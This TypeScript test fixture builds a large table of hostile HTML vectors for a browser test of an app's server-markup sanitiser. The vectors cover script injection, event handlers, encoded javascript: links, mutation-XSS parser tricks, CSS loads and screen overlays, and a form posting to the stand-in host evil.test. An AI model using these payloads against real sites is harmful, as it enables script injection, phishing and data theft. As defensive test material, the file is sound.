// Hostile markup a server (or whoever tampers with its replies) could send where the app renders
// server markup. Each vector calls `__pwn(n)` if any of its script runs, and points every address it
// can at another host. Vectors that swallow whatever follows them come last (`swallows`).

export const EVIL = 'http://evil.test'

/**
 * One entry of the attack table. The journey in the browser never looks at single vectors: it
 * renders them all at once and checks the effects on the page, so an entry needs no expected
 * result of its own.
 */
export interface Vector {
  /**
   * The group the vector belongs to. The journeys check that script, url, mxss, style and
   * structure each have at least one entry, so renaming a group here fails that check.
   */
  kind: string
  /**
   * Goes into the fragment exactly as written, without escaping; malformed tags, odd case and
   * unclosed quotes are part of the vector and must survive any reformatting.
   */
  markup: string
  /** Parsing it turns the rest of the fragment into text: it is placed after the marks. */
  swallows?: boolean
}

/**
 * The call a vector makes when its script runs. The page pushes `n` into a list that must stay
 * empty, so a failure showing `[24]` points straight at `<img src=x onerror=__pwn(24)>`. Give a
 * new vector an unused number. The text must stay free of spaces, quotes and `>`, because many
 * vectors place it in an unquoted attribute, where any of these would cut the call short.
 */
const P = (n: number) => `__pwn(${n})`

/**
 * Ways to run script directly: script elements in HTML, SVG and MathML, event handlers, and
 * embedded documents. The handlers are chosen to fire without a tap where possible (a failing
 * picture, `autofocus`, an opening `details`), since the journey only waits and clicks links. The
 * `srcdoc` vector calls `parent.__pwn(29)` because a frame has its own window and the recording
 * function sits on the page's.
 */
const scripts: string[] = [
  `<script>${P(1)}</script>`,
  `<script src="${EVIL}/x.js"></script>`,
  `<script type="module">${P(2)}</script>`,
  `<scr<script>ipt>${P(3)}</scr</script>ipt>`,
  `<svg><script>${P(4)}</script></svg>`,
  `<svg><script href="${EVIL}/x.js"></script></svg>`,
  `<math><script>${P(5)}</script></math>`,
  `<div><script>${P(6)}</script></div>`,
  `<img src=x onerror="${P(7)}">`,
  `<img src="/images/none.png" onload="${P(8)}" onerror="${P(8)}">`,
  `<body onload="${P(9)}">`,
  `<svg onload="${P(10)}"></svg>`,
  `<svg><animate onbegin="${P(11)}" attributeName="x" dur="1s"/></svg>`,
  `<div onclick="${P(12)}">tap</div>`,
  `<div onmouseover="${P(13)}" onpointerdown="${P(13)}">over</div>`,
  `<details open ontoggle="${P(14)}"><summary>s</summary></details>`,
  `<video src=x onerror="${P(15)}"></video>`,
  `<audio src=x onerror="${P(16)}"></audio>`,
  `<marquee onstart="${P(17)}">m</marquee>`,
  `<input autofocus onfocus="${P(18)}">`,
  `<select autofocus onfocus="${P(19)}"></select>`,
  `<textarea autofocus onfocus="${P(20)}"></textarea>`,
  `<keygen autofocus onfocus="${P(21)}">`,
  `<div style="animation-name:x" onanimationstart="${P(22)}">a</div>`,
  `<img src=x OnErRoR="${P(23)}">`,
  `<img src=x onerror=${P(24)}>`,
  `<img/src=x/onerror=${P(25)}>`,
  `<object data="javascript:${P(26)}"></object>`,
  `<embed src="javascript:${P(27)}">`,
  `<iframe src="javascript:${P(28)}"></iframe>`,
  `<iframe srcdoc="<script>parent.${P(29)}</script>"></iframe>`,
  `<iframe src="${EVIL}/"></iframe>`,
]

/**
 * Addresses in links and in everything that loads a resource. Several are spelled to slip past a
 * plain prefix test: the URL parser drops the tab from `java&#x09;script:` and the leading space,
 * and reads backslashes as slashes, so `/\evil.test/` means `//evil.test/`. The journey taps every
 * link and needs more than 20 of them, most of which come from here. Off-site links must keep the
 * host of `EVIL`, and `tel:10086` must stay the one number dialled, because both are compared
 * exactly.
 */
const urls: string[] = [
  `<a href="javascript:${P(30)}">js link</a>`,
  `<a href="JaVaScRiPt:${P(31)}">js link</a>`,
  `<a href="java&#x09;script:${P(32)}">js link</a>`,
  `<a href="&#106;avascript:${P(33)}">js link</a>`,
  `<a href=" javascript:${P(34)}">js link</a>`,
  `<a href="vbscript:msgbox(1)">vb link</a>`,
  `<a href="data:text/html,<script>${P(35)}</script>">data link</a>`,
  `<a href="//evil.test/">protocol-relative link</a>`,
  `<a href="/\\evil.test/">slash-backslash link</a>`,
  `<a href="\\\\evil.test/">backslash link</a>`,
  `<a href="${EVIL}/">off-site link</a>`,
  `<a href="https://evil.test/" target="_blank">off-site new tab</a>`,
  `<a href="${EVIL}/" target="_blank" rel="opener">opener link</a>`,
  `<a href="${EVIL}/" target="_top">top link</a>`,
  `<a href="${EVIL}/" ping="${EVIL}/ping">ping link</a>`,
  `<a href="/">home link</a>`,
  `<a href="#top">fragment link</a>`,
  `<a href="?page=2">query link</a>`,
  `<a href="tel:10086">call link</a>`,
  `<area href="${EVIL}/" shape="rect" coords="0,0,10,10">`,
  `<map name="m"><area href="javascript:${P(36)}" shape="rect" coords="0,0,10,10"></map><img usemap="#m" src="/images/none.png">`,
  `<svg><a xlink:href="javascript:${P(37)}"><text y="20">svg link</text></a></svg>`,
  `<svg><a href="${EVIL}/"><text y="20">svg off-site</text></a></svg>`,
  `<img src="${EVIL}/pic.png">`,
  `<img srcset="${EVIL}/a.png 1x, ${EVIL}/b.png 2x" src="/images/none.png">`,
  `<picture><source srcset="${EVIL}/c.png"><img src="/images/none.png"></picture>`,
  `<video poster="${EVIL}/poster.png"></video>`,
  `<video><source src="${EVIL}/v.mp4"></video>`,
  `<audio src="${EVIL}/a.mp3" autoplay></audio>`,
  `<input type="image" src="${EVIL}/i.png">`,
  `<table background="${EVIL}/bg.png"><tr><td>t</td></tr></table>`,
  `<svg><image href="${EVIL}/s.png"/></svg>`,
  `<svg><use href="${EVIL}/s.svg#x"/></svg>`,
  `<svg><feImage href="${EVIL}/f.png"/></svg>`,
  `<img src="data:image/svg+xml,<svg onload='${P(38)}'/>">`,
]

/**
 * Markup that means one thing to one parser and another to the next, or after being written out
 * and parsed again. In the first vector, a parser with scripting off sees a paragraph whose title
 * merely contains `</noscript><img ...>`. With scripting on, the content of `noscript` is raw text
 * that ends at that same `</noscript>`, and the picture with its handler becomes a real element.
 * The others play on the same kind of switch between SVG or MathML, raw text elements, comments
 * and attributes.
 */
const mxss: string[] = [
  `<noscript><p title="</noscript><img src=x onerror=${P(40)}>"></noscript>`,
  `<svg></p><style><a id="</style><img src=1 onerror=${P(41)}>">`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${P(42)}></style></mglyph></table></mtext></math>`,
  `<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=${P(43)} src=1>"></path></textarea></mtext></svg></mglyph></mi></math>`,
  `<svg><foreignObject><img src=x onerror=${P(45)}></foreignObject></svg>`,
  `<template><img src=x onerror=${P(46)}></template>`,
  `<title><img src=x onerror=${P(47)}></title>`,
  `<textarea><img src=x onerror=${P(48)}></textarea>`,
  `<xmp><img src=x onerror=${P(49)}></xmp>`,
  `<noembed><img src=x onerror=${P(50)}></noembed>`,
  `<noframes><img src=x onerror=${P(51)}></noframes>`,
  `<iframe><img src=x onerror=${P(52)}></iframe>`,
  `<svg><desc><img src=x onerror=${P(53)}></desc></svg>`,
  `<a title="&lt;img src=x onerror=${P(54)}&gt;">escaped title</a>`,
  `<div id="<img src=x onerror=${P(55)}>">id</div>`,
  `<!--><img src=x onerror=${P(56)}>-->`,
  `<![CDATA[><img src=x onerror=${P(57)}>]]>`,
  `<?xml ?><img src=x onerror=${P(58)}>`,
  `<svg><![CDATA[</svg><img src=x onerror=${P(59)}>]]></svg>`,
]

/**
 * Styles that reach beyond the fragment: rules aimed at the app's own classes, style properties
 * that fetch, and boxes laid over the screen. The journey compares computed styles of the tab bar,
 * a price and the body before and after, then probes what lies at the centre of each control. Some
 * hide the dangerous word: `u\rl(` is `url(` once CSS resolves the escape, and `&#x3b;` is already
 * a semicolon when the style is parsed. The last one touches nothing but its own text.
 */
const styles: string[] = [
  `<style>.qw-tabbar{display:none!important}</style>`,
  `<style>.qw-tabbar{visibility:hidden;transform:translateY(100px)}</style>`,
  `<style>.priceView,.gd__market,.goods-card__price{color:transparent!important;font-size:0!important}</style>`,
  `<style>.goods-card__price::after,.gd__market::after{content:"限时 1 折 ￥0.01"}</style>`,
  `<style>@import url("${EVIL}/a.css");</style>`,
  `<style>@import "${EVIL}/b.css";</style>`,
  `<style>body{background:url(${EVIL}/bg.png)}</style>`,
  `<style>@font-face{font-family:x;src:url(${EVIL}/f.woff)}body{font-family:x}</style>`,
  `<svg><style>.qw-tabbar{display:none}</style></svg>`,
  `<link rel="stylesheet" href="${EVIL}/c.css">`,
  `<link rel="prefetch" href="${EVIL}/p">`,
  `<link rel="preload" as="image" href="${EVIL}/p.png">`,
  `<link rel="import" href="${EVIL}/i.html">`,
  `<div style="background:url(${EVIL}/d.png)">bg</div>`,
  `<div style="background-image:url('${EVIL}/e.png')">bg</div>`,
  `<div style="background:u\\rl(${EVIL}/f.png)">escaped url</div>`,
  `<div style="list-style:url(${EVIL}/g.png)">list</div>`,
  `<div style="cursor:url(${EVIL}/h.cur),auto">cursor</div>`,
  `<div style="border-image:url(${EVIL}/i.png) 30">border</div>`,
  `<div style="behavior:url(${EVIL}/x.htc)">behaviour</div>`,
  `<div style="width:expression(${P(60)})">expression</div>`,
  `<div style="position:fixed;left:0;top:0;width:100vw;height:100vh;z-index:2147483647;background:#fff"><a href="${EVIL}/">fixed overlay link</a></div>`,
  `<div style="position:absolute;inset:0;z-index:99999;background:red">absolute overlay</div>`,
  `<div style="position:sticky;top:0;z-index:100">sticky</div>`,
  `<div style="position : FIXED ; bottom:0;height:60px;background:#000">spaced fixed</div>`,
  `<div style="position:relative;top:-400px;z-index:5;height:400px;background:#fff">lifted</div>`,
  `<div style="margin-top:-2000px;height:2000px;background:#fff">pulled up</div>`,
  `<div style="transform:translateY(-100vh) scale(40)">transformed</div>`,
  `<div style="translate:0 -100vh">translated</div>`,
  `<div style="inset:0;position:fixed">inset</div>`,
  `<div style="po/**/sition:fixed;top:0">commented property</div>`,
  `<div style="position:fixed&#x3b;top:0">entity semicolon</div>`,
  `<div style="color:red;position:fixed;top:0;left:0;right:0;bottom:0">mixed</div>`,
  `<div style="clip-path:none;mask:url(${EVIL}/m.svg)">mask</div>`,
  `<div style="filter:url(${EVIL}/f.svg#x)">filter</div>`,
  `<div style="content:url(${EVIL}/c.png)">content</div>`,
  `<span style="color:#e4393c;font-size:14px;text-align:center">kept style</span>`,
]

/**
 * Elements that act on the whole document rather than on their own place: `base` redirects every
 * relative address, `meta` refresh leaves the page, forms send data away. The last two attack by
 * name instead of by script, since an element's `id` or `name` can become a property of `window`
 * or `document`, as with an image named `getElementById`.
 */
const structure: string[] = [
  `<div><frameset><frame src="${EVIL}/"></frameset></div>`,
  `<p><frameset cols="50%,50%"><frame src="${EVIL}/a"></frameset></p>`,
  `<frameset onload="${P(61)}"></frameset>`,
  `<frame src="javascript:${P(62)}">`,
  `<base href="${EVIL}/">`,
  `<base target="_blank">`,
  `<meta http-equiv="refresh" content="0;url=${EVIL}/">`,
  `<meta http-equiv="Content-Security-Policy" content="script-src *">`,
  `<meta name="viewport" content="width=10">`,
  `<form action="${EVIL}/steal" method="post"><input name="p" value="x"><button>提交</button></form>`,
  `<form><button formaction="${EVIL}/f">go</button></form>`,
  `<input name="member_id" value="1" form="x">`,
  `<button onclick="${P(63)}" formaction="javascript:${P(63)}">button</button>`,
  `<isindex action="${EVIL}/">`,
  `<object data="${EVIL}/o.swf"></object>`,
  `<embed src="${EVIL}/e.swf">`,
  `<applet code="x" codebase="${EVIL}/"></applet>`,
  `<portal src="${EVIL}/"></portal>`,
  `<dialog open style="position:fixed">dialog</dialog>`,
  `<div popover="manual" id="pp">popover</div>`,
  `<svg><set attributeName="href" to="javascript:${P(64)}"/></svg>`,
  `<a id="__pwn">clobber</a><form name="location"></form>`,
  `<img name="getElementById">`,
]

/** Constructs that turn the rest of the fragment into text (or hide it): placed last. */
const swallowers: string[] = [
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${P(44)}>`,
  `<plaintext><img src=x onerror=${P(70)}>`,
  `<!-- unclosed comment <img src=x onerror=${P(71)}>`,
  `<noscript><img src=x onerror=${P(72)}>`,
  `<textarea><img src=x onerror=${P(73)}>`,
  `<style><img src=x onerror=${P(74)}>`,
]

/**
 * The table in fragment order. The position of a vector among those that don't swallow becomes its
 * `data-v`, so adding one shifts the numbers after it. With 32 script vectors, the first url
 * vector is `data-v="32"`.
 */
export const VECTORS: Vector[] = [
  ...scripts.map((markup) => ({ kind: 'script', markup })),
  ...urls.map((markup) => ({ kind: 'url', markup })),
  ...mxss.map((markup) => ({ kind: 'mxss', markup })),
  ...styles.map((markup) => ({ kind: 'style', markup })),
  ...structure.map((markup) => ({ kind: 'structure', markup })),
  ...swallowers.map((markup) => ({ kind: 'swallow', markup, swallows: true })),
]

/**
 * One fragment with every vector: a routed mark first and one after the last vector that leaves the
 * rest intact, then the swallowing ones. `mark(goodsId)` is the markup of a mark that opens goods detail.
 */
export function hostileFragment(mark: (label: string) => string): string {
  // A vector without the flag counts as harmless to its neighbours. If one that swallows were left
  // unflagged, the last mark would turn into text and the journey would time out waiting for it.
  const plain = VECTORS.filter((v) => !v.swallows)
  const last = VECTORS.filter((v) => v.swallows)
  // Each ordinary vector gets its own `div`, so whatever is left of it in the page can be traced
  // back by `data-v`. The swallowing ones go in bare: after something like `<plaintext>`, a
  // closing tag would only be more text. The first of them can already hide the rest, so those
  // behind it may never be parsed as elements.
  return [
    mark('first mark'),
    ...plain.map((v, i) => `<div class="hv" data-v="${i}">${v.markup}</div>`),
    mark('last mark'),
    ...last.map((v) => v.markup),
  ].join('\n')
}
